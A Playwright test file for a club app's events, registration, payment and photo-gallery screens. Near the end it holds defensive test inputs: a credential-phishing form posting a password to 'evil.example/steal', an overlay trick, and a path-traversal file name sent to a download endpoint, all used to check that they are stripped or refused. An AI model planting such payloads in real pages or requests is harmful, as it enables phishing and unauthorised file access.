import type { Page } from '@playwright/test';
import { setEventCount } from '../support/event-copies';
import {
  type Club,
  currentPage,
  expect,
  go,
  holdRequests,
  lastBody,
  requestsSettled,
  settled,
  shot,
  signedIn,
  test,
  toast,
} from '../support/fixtures';
import { expectRefreshClosed, memberHome, pullToRefresh, signedInAt } from '../support/flows';

/** Opens an event's details the way a card tap does. */
async function openDetails(page: Page, eventId: number): Promise<void> {
  // Going through the list each time means a second call in one test opens its event from a list
  // screen, not from the details already showing.
  await go(page, '/Events/', 'events');
  await currentPage(page).locator(`.event-card[data-event-id="${eventId}"] .event-title`).click();
  await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
  // The page name alone would also fit another event's details; the id on the record proves that
  // this event is the one drawn.
  await expect(currentPage(page).locator('.event-details-record')).toHaveAttribute(
    'data-event-id',
    String(eventId),
  );
  await settled(page);
}

/** Signs member 1001 in and opens an event's details. */
async function memberOnEvent(page: Page, club: Club, eventId: number): Promise<void> {
  await signedIn(page, club);
  await openDetails(page, eventId);
}

/**
 * A locator looks its element up at each use, so this works before and after a screen redraws its
 * controls.
 */
const control = (page: Page, name: string) => currentPage(page).locator(`.event-control-${name}`);
/**
 * Searched from the whole page, not the current screen, and only while the popup has its open
 * class; a count of 0 therefore means closed.
 */
const registerPopup = (page: Page) => page.locator('.event-register-popup.modal-in');

test.describe('upcoming events', () => {
  test('the list shows the cards in reply order and a tapped card opens that event', async ({
    page,
    club,
  }) => {
    await signedInAt(page, club, '/Events/', 'events');
    const cards = currentPage(page).locator('.events-list .event-card');
    await expect(cards.first()).toBeVisible();
    await expect(currentPage(page).locator('.events-skeleton')).toBeHidden();
    await expect(cards.locator('.event-title').first()).toHaveText('Book Club: Monthly Meet');
    // One-day event without venue: no venue line; the tennis weekend spans days with timings.
    await expect(cards.first().locator('.event-venue')).toHaveCount(0);
    await expect(currentPage(page).locator('.event-card[data-event-id="105"] .event-date')).toHaveText(
      /^\d\d-\w{3}-\d{4} - \d\d-\w{3}-\d{4} , 7am - 6pm$/,
    );
    // The brunch has both a video and a teaser: the video wins.
    await expect(currentPage(page).locator('.event-card[data-event-id="102"] video')).toHaveCount(1);
    // In a card it is a still a tap plays, without a player's bar.
    await expect(currentPage(page).locator('.event-card[data-event-id="102"] video')).not.toHaveAttribute(
      'controls',
    );
    // The home strip asks with a flag first; the Events screen's own request carries none.
    const listBody = club.requestsTo('getupcomingevents').at(-1)?.rawBody ?? '';
    expect(JSON.parse(listBody)).not.toHaveProperty('flag');
    await shot(page, 'events-list');

    await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
    await expect(currentPage(page).locator('.event-details .event-title')).toHaveText('Annual Winter Gala');
    expect(lastBody(club, 'geteventbyid').event_id).toBe('101');
    await expect(currentPage(page).locator('.event-fee-table tbody tr')).toHaveText([
      'Member2000',
      'Spouse2000',
      'Tavrel Club Member1500',
      'Child1000',
      'Guest3000',
    ]);
    await expect(control(page, 'register')).toBeVisible();
    await expect(control(page, 'call')).toBeVisible();
    await shot(page, 'event-details-paid');
    // Last: the browser's tel: hand-off leaves later taps of this page unreliable.
    await control(page, 'call').click();
    await expect
      .poll(() =>
        page.evaluate(() => window.platformCalls?.find((call) => call.service === 'dialer')?.args[0]),
      )
      .toBe('02266554400');
  });

  test('an event type reads as the club wrote it, on the card, the details and the register popup', async ({
    page,
    club,
  }) => {
    club.db
      .prepare("UPDATE events SET type = 'Wine tasting, with the Tavrel Club' WHERE event_id = 101")
      .run();
    await signedIn(page, club);
    await go(page, '/Events/', 'events');
    // What is drawn, not what is in the markup: a text transform would change the one, not the other.
    const drawn = { useInnerText: true };
    await expect(currentPage(page).locator('.event-card[data-event-id="107"] .event-type')).toHaveText(
      'Literary',
      drawn,
    );
    await openDetails(page, 101);
    await expect(currentPage(page).locator('.event-type')).toHaveText(
      'Wine tasting, with the Tavrel Club',
      drawn,
    );
    await control(page, 'register').click();
    await expect(registerPopup(page).locator('.register-type')).toHaveText(
      'Wine tasting, with the Tavrel Club',
      drawn,
    );
  });

  test('an empty list says there are no upcoming events', async ({ page, club }) => {
    club.db.prepare('DELETE FROM event_attendees').run();
    club.db.prepare('UPDATE events SET start_day = -1, end_day = -1').run();
    await signedInAt(page, club, '/Events/', 'events');
    await expect(currentPage(page).locator('.events-list .list-empty-text')).toHaveText(
      'There are no upcoming events!',
    );
    await expect(currentPage(page).locator('.events-skeleton')).toBeHidden();
  });

  test('offline, the list shows the no-connection toast, sends nothing and says it could not load', async ({
    page,
    club,
    context,
  }) => {
    await signedIn(page, club);
    // The screen's code is part of the app on a phone; here it is fetched once before going offline.
    await go(page, '/PastEvents/', 'past-events');
    await go(page, '/Events/', 'events');
    await go(page, '/Home/', 'home');
    await context.setOffline(true);
    club.requests.length = 0;
    await go(page, '/Events/', 'events');
    await expect(toast(page)).toHaveText('Your device is not connected to internet');
    expect(club.requestsTo('getupcomingevents')).toHaveLength(0);
    // The list last seen stands in, marked as saved.
    await expect(currentPage(page).locator('.saved-copy')).toBeVisible();
    await expect(currentPage(page).locator('.events-list .event-card').first()).toBeVisible();
  });
});

test.describe('long event lists', () => {
  // Both lists go through the same steps. The const assertion keeps each row a fixed tuple of
  // literal values, so list stays 'upcoming' or 'past' and not just any string.
  for (const [list, path, name, operation] of [
    ['upcoming', '/Events/', 'events', 'getupcomingevents'],
    ['past', '/PastEvents/', 'past-events', 'getpastevents'],
  ] as const) {
    test(`${list}: 1,000 events put a few cards in the page, lazy pictures in boxes, and scrolling reaches the last`, async ({
      page,
      club,
    }) => {
      // The copies must exist before sign-in, so that the first request for the list already finds
      // a thousand.
      setEventCount(club.db, list, 1000);
      await signedIn(page, club);
      // The screen's own request: home's strip asks the same operation with a flag, and may still be
      // answering when the screen opens.
      const reply = page.waitForResponse(
        (response) =>
          response.url().includes(operation) && !(response.request().postData() ?? '').includes('flag'),
      );
      // The wait for the reply is set up before this step and awaited after it; started later, it
      // could miss a quick answer.
      await go(page, path, name);
      const events = (await (await reply).json()) as { event_id: number }[];
      // One reply carries all the records, so the small number of cards checked below comes from
      // how the list draws and not from paging.
      expect(events).toHaveLength(1000);
      const cards = currentPage(page).locator('.events-list .event-card');
      await expect(cards.first()).toBeVisible();
      expect(await cards.count()).toBeLessThan(100);
      const content = currentPage(page).locator('.page-content');
      // A function, because the height is measured again after scrolling and compared with the
      // first value.
      const height = () => content.evaluate((element) => element.scrollHeight);
      // The list has the height of its thousand rows before the member scrolls (rows not drawn yet
      // count as the average drawn one, and these copies run in runs of one height).
      const heightAtFirst = await height();

      // Down the list ten screens at a time, noting the pictures of the cards drawn on the way.
      const last = events[events.length - 1].event_id;
      // The whole walk runs inside the page, so that no card drawn between two steps is missed
      // through a round trip to the test. It stops once the last event's card exists.
      const pictures = await content.evaluate(async (content, id) => {
        // Keyed by the card's place in the list, so a card still drawn at the next step is noted
        // once, with its latest values.
        const seen = new Map<string, { loading: string | null; priority: string | null; ratio: string }>();
        // The cap of 400 steps, ten screens each, ends the walk if the last card never appears;
        // the scroll to that card then fails instead of the loop running on.
        for (
          let step = 0;
          step < 400 && !content.querySelector(`.event-card[data-event-id="${id}"]`);
          step++
        ) {
          for (const img of content.querySelectorAll<HTMLImageElement>(
            '.events-list img.event-banner-picture',
          ))
            seen.set(img.closest('.event-card')?.getAttribute('aria-posinset') ?? '', {
              loading: img.getAttribute('loading'),
              priority: img.getAttribute('fetchpriority'),
              ratio: getComputedStyle(img).aspectRatio,
            });
          // The browser stops the position at the end of the content, so a step past the last row
          // does no harm.
          content.scrollTop += content.clientHeight * 10;
          // The wait for a frame and then a zero timeout gives the list time to handle the scroll
          // and draw its new cards before they are read.
          await new Promise((done) => requestAnimationFrame(() => setTimeout(done, 0)));
        }
        // Only the first place matters later, so the key shrinks to a flag: place '1' gives first:
        // true, place '57' gives false.
        return [...seen].map(([place, picture]) => ({ first: place === '1', ...picture }));
      }, last);
      const lastCard = currentPage(page).locator(`.event-card[data-event-id="${last}"]`);
      // The walk ends as soon as the card is in the document, which can be before it reaches the
      // visible part of the screen.
      await lastCard.scrollIntoViewIfNeeded();
      await expect(lastCard).toBeInViewport();
      // Only the cards near the screen are in the page, and each still says where it stands.
      expect(await cards.count()).toBeLessThan(100);
      await expect(lastCard).toHaveAttribute('aria-posinset', '1000');
      await expect(lastCard).toHaveAttribute('aria-setsize', '1000');
      // The first height is an estimate, so a factor of three either way is allowed. Counting only
      // some 20 drawn cards out of 1,000 would give a ratio near 0.02 and fail.
      expect(heightAtFirst / (await height())).toBeGreaterThan(1 / 3);
      expect(heightAtFirst / (await height())).toBeLessThan(3);
      // Jumping back makes the list draw its top again after the cards there had given way to
      // later ones, which sets up the check on reused cards below.
      await content.evaluate((element) => element.scrollTo(0, 0));
      await expect(currentPage(page).locator('.event-card[aria-posinset="1"]')).toBeInViewport();
      // Cards scrolled out are reused for those coming in: each one drawn now is its own record's.
      const drawn = await cards.evaluateAll((els) =>
        els.map((el) => ({
          place: Number(el.getAttribute('aria-posinset')),
          id: Number(el.getAttribute('data-event-id')),
          title: el.querySelector('.event-title')?.textContent,
        })),
      );
      const records = events as unknown as { event_id: number; event_title: string }[];
      // Places count from 1 and the reply's records from 0, so the card at place 3 must carry the
      // id and title of records[2].
      for (const card of drawn)
        expect(card).toEqual({
          place: card.place,
          id: records[card.place - 1].event_id,
          title: records[card.place - 1].event_title,
        });

      // Only the first card's picture is fetched ahead; the others wait until they come near, each in
      // a box of its final shape.
      expect(pictures.length).toBeGreaterThan(1);
      // The count checked above keeps this loop from passing on an empty set. The first card is
      // left out because its picture is meant to load ahead.
      for (const picture of pictures.filter((picture) => !picture.first)) {
        expect(picture).toMatchObject({ loading: 'lazy', priority: 'auto' });
        expect(picture.ratio).toMatch(/^(16 \/ 9|3 \/ 4)$/);
      }
    });
  }
});

test.describe('pull to refresh on the event lists', () => {
  for (const [path, name, operation] of [
    ['/Events/', 'events', 'getupcomingevents'],
    ['/PastEvents/', 'past-events', 'getpastevents'],
  ] as const) {
    test(`${name}: the indicator closes after a reply, a failure and no connection alike`, async ({
      page,
      club,
    }) => {
      await signedInAt(page, club, path, name);
      const cards = currentPage(page).locator('.events-list .event-card');
      await expect(cards.first()).toBeVisible();
      const shown = await cards.count();
      const sent = () => club.requestsTo(operation).length;

      const before = sent();
      await pullToRefresh(page);
      await expectRefreshClosed(page);
      expect(sent()).toBe(before + 1);

      // A failed request shows the list last seen, marked as saved.
      await page.route(`**/${operation}`, (route) => route.fulfill({ status: 500, body: 'down' }));
      await pullToRefresh(page);
      await expectRefreshClosed(page);
      await expect(currentPage(page).locator('.saved-copy')).toBeVisible();
      await expect(cards).toHaveCount(shown);
      await expect(cards.first()).toBeVisible();
      await page.unroute(`**/${operation}`);

      await page.evaluate(() => {
        Object.defineProperty(navigator, 'onLine', { configurable: true, get: () => false });
        window.dispatchEvent(new Event('offline'));
      });
      const offline = sent();
      await pullToRefresh(page);
      await expect(toast(page)).toHaveText('Your device is not connected to internet');
      await expectRefreshClosed(page);
      expect(sent()).toBe(offline);
    });
  }
});

test.describe('details controls', () => {
  const calls = (page: Page, service: string) =>
    page.evaluate(
      (name) =>
        JSON.parse(JSON.stringify((window.platformCalls ?? []).filter((call) => call.service === name))),
      service,
    ) as Promise<{ method: string; args: unknown[] }[]>;

  test('Add to Calendar makes a local entry and says so; after a blank reply it does nothing', async ({
    page,
    club,
  }) => {
    await memberOnEvent(page, club, 101);
    await control(page, 'calendar').click();
    await expect(toast(page)).toHaveText('Event added to Calendar');
    await expect(page.locator('.toast.modal-in .toast-icon svg')).toHaveCount(1);
    const [entry] = (await calls(page, 'calendar')).map((call) => call.args[0]) as {
      title: string;
      start: string;
    }[];
    expect(entry.title).toBe('Annual Winter Gala');
    const start = await page.evaluate((iso) => {
      const date = new Date(iso);
      return [date.getHours(), date.getMinutes()];
    }, entry.start);
    expect(start).toEqual([20, 0]);
    // The event goes away; the details asked for after a registration reply come back empty.
    club.db.prepare('UPDATE events SET event_id = 9101 WHERE event_id = 101').run();
    await control(page, 'register').click();
    await registerPopup(page).locator('.register-confirm').click();
    await expect(currentPage(page).locator('.event-details')).toBeHidden();
    await expect(control(page, 'register')).toBeHidden();
    await expect(control(page, 'call')).toBeHidden();
    // The tap's handler runs within the click: a calendar entry would be asked for by now.
    await control(page, 'calendar').click();
    expect(await calls(page, 'calendar')).toHaveLength(1);
  });
});

test.describe('registration', () => {
  test('a free event registers with a toast, sends 0, and then reads Already Registered', async ({
    page,
    club,
  }) => {
    await signedIn(page, club);
    // A paid event first, so its fees are what the module saw last.
    await openDetails(page, 101);
    await openDetails(page, 102);
    await expect(currentPage(page).locator('.event-fee-table')).toHaveCount(0);
    await control(page, 'register').click();
    await expect(registerPopup(page).locator('.register-confirm')).toHaveText('Confirm Registration');
    await registerPopup(page).locator('[data-stepper="guests"] .stepper-button-plus').click();
    await registerPopup(page).locator('.register-confirm').click();
    await expect(toast(page)).toHaveText('You have successfully registered for this event.');
    await expect(control(page, 'already-registered')).toBeVisible();
    await expect(control(page, 'register')).toBeHidden();
    const body = lastBody(club, 'eventattendeeregister');
    // The club checks the field order; a new registration carries no attendee id.
    expect(body).not.toHaveProperty('attendee_id');
    expect(body).toMatchObject({ attendee_total_amount: 0, attendee_guests_attending: '1', Mode: 'I' });
  });

  test('a paid registration opens the payment page without a toast; paid, it reads Already Registered', async ({
    page,
    club,
  }) => {
    await memberOnEvent(page, club, 101);
    await control(page, 'register').click();
    await expect(registerPopup(page).locator('.register-confirm')).toHaveText('Pay Now');
    for (let i = 0; i < 2; i++)
      await registerPopup(page).locator('[data-stepper="children"] .stepper-button-plus').click();
    await registerPopup(page).locator('[data-stepper="guests"] .stepper-button-plus').click();
    await registerPopup(page).locator('textarea').fill('A table near the stage, please');
    await shot(page, 'register-popup');
    await registerPopup(page).locator('.register-confirm').click();
    const frame = page.locator('.in-app-browser iframe');
    await expect(frame).toBeVisible();
    const { attendee_id } = JSON.parse(club.requestsTo('eventattendeeregister')[0].rawBody) as {
      attendee_id?: string;
    };
    expect(attendee_id).toBeUndefined();
    expect(lastBody(club, 'eventattendeeregister').attendee_total_amount).toBe(7000);
    await expect(frame).toHaveAttribute('src', /\/club\/EventsPayment\/PayNow\/\d+$/);
    await expect(toast(page)).toHaveCount(0);
    // Behind the page, the unpaid registration already shows as Retry Payment.
    await expect(control(page, 'retry-payment')).toBeAttached();
    await page.frameLocator('.in-app-browser iframe').locator('#pay').click();
    await expect(frame).toHaveCount(0);
    await expect(toast(page)).toHaveText('Payment complete. Thank you!');
    await expect(control(page, 'already-registered')).toBeVisible();
    await expect(control(page, 'retry-payment')).toBeHidden();
  });

  test('with a slow reply, a second tap on Pay Now sends nothing more and the button says it is working', async ({
    page,
    club,
  }) => {
    await memberOnEvent(page, club, 101);
    await control(page, 'register').click();
    const pay = registerPopup(page).locator('.register-confirm');
    await expect(pay).toHaveText('Pay Now');
    const release = await holdRequests(page, '**/eventattendeeregister');
    await pay.click();
    await expect(pay).toHaveAttribute('aria-busy', 'true');
    // A real second tap reaches the button; forcing skips Playwright's wait for it to be enabled.
    await pay.click({ force: true });
    await pay.click({ force: true });
    release();
    await expect(page.locator('.in-app-browser iframe')).toBeVisible();
    await requestsSettled(page);
    expect(club.requestsTo('eventattendeeregister')).toHaveLength(1);
    await expect(page.locator('.register-confirm[aria-busy]')).toHaveCount(0);
  });

  test('Retry Payment fills the popup from the stored registration and changes it with Mode U', async ({
    page,
    club,
  }) => {
    // An unpaid registration for the gala: the spouse and one Tavrel Club member, no member.
    const id = Number(
      club.db
        .prepare(`INSERT INTO event_attendees (event_id, member_no, member_attending, spouse_attending, children,
          guests, tavrel, total_amount, is_paid_event) VALUES (101, '1001', 0, 1, 0, 0, 1, 3500, 1)`)
        .run().lastInsertRowid,
    );
    await memberOnEvent(page, club, 101);
    await expect(control(page, 'retry-payment')).toBeVisible();
    await expect(control(page, 'already-registered')).toBeHidden();
    await control(page, 'retry-payment').click();
    const popup = registerPopup(page);
    await expect(popup.locator('[data-stepper="tavrel"] input')).toHaveValue('1');
    await expect(popup.locator('input[name="attend-member"]')).not.toBeChecked();
    await expect(popup.locator('input[name="attend-spouse"]')).toBeChecked();
    await popup.locator('.register-confirm').click();
    await expect(page.locator('.in-app-browser iframe')).toHaveAttribute('src', new RegExp(`/PayNow/${id}$`));
    const body = lastBody(club, 'eventattendeeregister');
    expect(body).toMatchObject({ Mode: 'U', attendee_id: String(id), attendee_total_amount: 3500 });
  });

  test('nobody attending is refused on the device; offline confirm sends nothing', async ({
    page,
    club,
    context,
  }) => {
    await memberOnEvent(page, club, 107);
    await control(page, 'register').click();
    await registerPopup(page).locator('label', { hasText: 'Members' }).click();
    await expect(registerPopup(page).locator('input[name="attend-member"]')).not.toBeChecked();
    await registerPopup(page).locator('.register-confirm').click();
    await expect(toast(page)).toHaveText('No. of attendees should be one or more.');
    expect(club.requestsTo('eventattendeeregister')).toHaveLength(0);

    await registerPopup(page).locator('label', { hasText: 'Members' }).click();
    await context.setOffline(true);
    await registerPopup(page).locator('.register-confirm').click();
    await expect(toast(page).last()).toHaveText('Your device is not connected to internet');
    expect(club.requestsTo('eventattendeeregister')).toHaveLength(0);
    await expect(registerPopup(page)).toBeVisible();
  });

  test('too few seats quotes the seats left and closes the popup', async ({ page, club }) => {
    await memberOnEvent(page, club, 104);
    await control(page, 'register').click();
    await registerPopup(page).locator('label', { hasText: 'Spouse' }).click();
    for (let i = 0; i < 2; i++)
      await registerPopup(page).locator('[data-stepper="guests"] .stepper-button-plus').click();
    await registerPopup(page).locator('.register-confirm').click();
    await expect(toast(page)).toHaveText('Only 3 seats available. Please modify and try again.');
    await expect(registerPopup(page)).toHaveCount(0);
  });

  test('the registration details show the title once after two openings, with the payment', async ({
    page,
    club,
  }) => {
    await memberOnEvent(page, club, 106);
    const popup = page.locator('.event-registration-popup.modal-in');
    for (let i = 0; i < 2; i++) {
      await control(page, 'already-registered').click();
      await expect(popup.locator('.registration-title')).toHaveText(
        'An Evening of Wine with the Tavrel Club',
      );
      if (i === 0) {
        await popup.locator('.popup-close').click();
        await expect(popup).toHaveCount(0);
      }
    }
    await expect(popup.locator('.registration-header h3')).toHaveCount(1);
    await expect(popup.locator('.registration-payment')).toContainText('Total Amount Payable6100.00');
    await expect(popup.locator('tfoot')).toHaveText('Total Attendees3');
    await shot(page, 'registration-details-popup');
  });
});

test.describe('past events', () => {
  test('thumbnails, the gallery at the third photo and its Download button; back rebuilds the toolbar once', async ({
    page,
    club,
  }) => {
    // Titles are reply text: the photo browser must show them as text, not markup.
    club.db
      .prepare("UPDATE event_gallery SET title = 'Dinner & <b>dancing</b>' WHERE pic = 'founders-dinner.jpg'")
      .run();
    await signedInAt(page, club, '/PastEvents/', 'past-events');
    const cards = currentPage(page).locator('.events-list .event-card');
    await expect(cards).toHaveCount(4);
    // No photos: no gallery button.
    await expect(
      currentPage(page).locator('.event-card[data-event-id="203"] .past-view-gallery'),
    ).toHaveCount(0);
    await expect(
      currentPage(page).locator('.event-card[data-event-id="201"] .past-view-gallery'),
    ).toBeVisible();

    await currentPage(page).locator('.event-card[data-event-id="201"] .event-title').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    const thumbs = currentPage(page).locator('.past-gallery-thumb');
    await expect(thumbs).toHaveCount(4);
    await expect(currentPage(page).locator('.past-gallery-all')).toHaveText('View All');
    await expect(currentPage(page).locator('.past-action')).toHaveCount(2);
    await shot(page, 'past-event-details');

    await thumbs.nth(2).click();
    const gallery = page.locator('.photo-browser-page.page-current');
    await expect(gallery).toBeVisible();
    await expect(gallery.locator('.photo-browser-current')).toHaveText('3');
    await expect(gallery.locator('.photo-download')).toHaveAttribute('data-name', 'founders-dinner.jpg');
    await expect(gallery.locator('.photo-download')).toHaveAttribute(
      'data-url',
      /events\/gallery\/founders-dinner\.jpg\?/,
    );
    await expect(gallery.locator('.photo-browser-caption-active')).toHaveText('Dinner & <b>dancing</b>');
    await shot(page, 'photo-browser');
    await page.keyboard.press('ArrowRight');
    await expect(gallery.locator('.photo-download')).toHaveAttribute('data-name', 'founders-band.jpg');
    // The band's photo has no title, so no caption.
    await expect(gallery.locator('.photo-browser-caption-active')).toHaveCount(0);

    await gallery.locator('.navbar .back').click();
    await expect(currentPage(page)).toHaveAttribute('data-name', 'past-event-details');
    await expect(currentPage(page).locator('.past-action')).toHaveCount(2);
    await expect(currentPage(page).locator('.past-actions .toolbar-inner')).toHaveCount(1);
  });

  test('an event with four photos has no View All; one without photos or number has no toolbar', async ({
    page,
    club,
  }) => {
    await signedInAt(page, club, '/PastEvents/', 'past-events');
    await currentPage(page).locator('.event-card[data-event-id="202"] .event-title').click();
    await expect(currentPage(page).locator('.past-gallery-thumb')).toHaveCount(4);
    await expect(currentPage(page).locator('.past-gallery-all')).toHaveCount(0);
    await expect(currentPage(page).locator('.past-actions')).toBeHidden();

    await go(page, '/PastEvents/', 'past-events');
    await currentPage(page).locator('.event-card[data-event-id="204"] .event-title').click();
    await expect(currentPage(page).locator('.past-gallery')).toHaveCount(0);
    await expect(currentPage(page).locator('.past-action')).toHaveText(['View VideoGallery']);
    await currentPage(page).locator('.past-action-videos').click();
    const gallery = page.locator('.photo-browser-page.page-current');
    await expect(gallery.locator('video')).toHaveCount(1);
    await expect(gallery.locator('.video-download')).toHaveAttribute('data-name', 'cricket-screening.mp4');
    await expect(page.locator('#loader')).not.toHaveClass(/is-visible/);
  });

  test('an empty past list says so', async ({ page, club }) => {
    club.db.prepare('UPDATE events SET start_day = 1, end_day = 1').run();
    await signedInAt(page, club, '/PastEvents/', 'past-events');
    await expect(currentPage(page).locator('.events-list .list-empty-text')).toHaveText(
      'There are no past events!',
    );
  });

  test('the photo download address serves a gallery photo and refuses other names', async ({ club }) => {
    const ok = await club.app.inject({
      url: '/club/uploaddocument/downloadazure?name=events/gallery/founders-band.jpg',
    });
    expect(ok.statusCode).toBe(200);
    expect(ok.headers['content-type']).toBe('image/jpeg');
    for (const name of [
      'events/gallery/../teaser/winter-gala.jpg',
      'events/teaser/winter-gala.jpg',
      'events/gallery/',
    ]) {
      const refused = await club.app.inject({
        url: `/club/uploaddocument/downloadazure?name=${encodeURIComponent(name)}`,
      });
      expect(refused.statusCode).toBe(400);
    }
  });
});

test('hostile markup in an event description renders as formatting, and its link leaves the app', async ({
  page,
  club,
}) => {
  club.db
    .prepare('UPDATE events SET details = ? WHERE event_id = 101')
    .run(
      '<p>Black tie.</p><form action="https://evil.example/steal"><input name="p" type="password"><button>Sign in</button></form>' +
        '<a href="https://tickets.example/gala" class="back">Tickets</a><p style="position:fixed;inset:0">Covered</p>',
    );
  await memberHome(page, club);
  await go(page, '/Events/', 'events');
  await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
  const description = currentPage(page).locator('.event-description');
  await expect(description).toContainText('Black tie.');
  await expect(description.locator('form, input, button, [style]')).toHaveCount(0);
  await settled(page);
  await description.locator('a', { hasText: 'Tickets' }).click();
  await expect
    .poll(() =>
      page.evaluate(() => window.platformCalls?.find((call) => call.service === 'systemBrowser')?.args[0]),
    )
    .toBe('https://tickets.example/gala');
  await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("form-action 'none'");
});
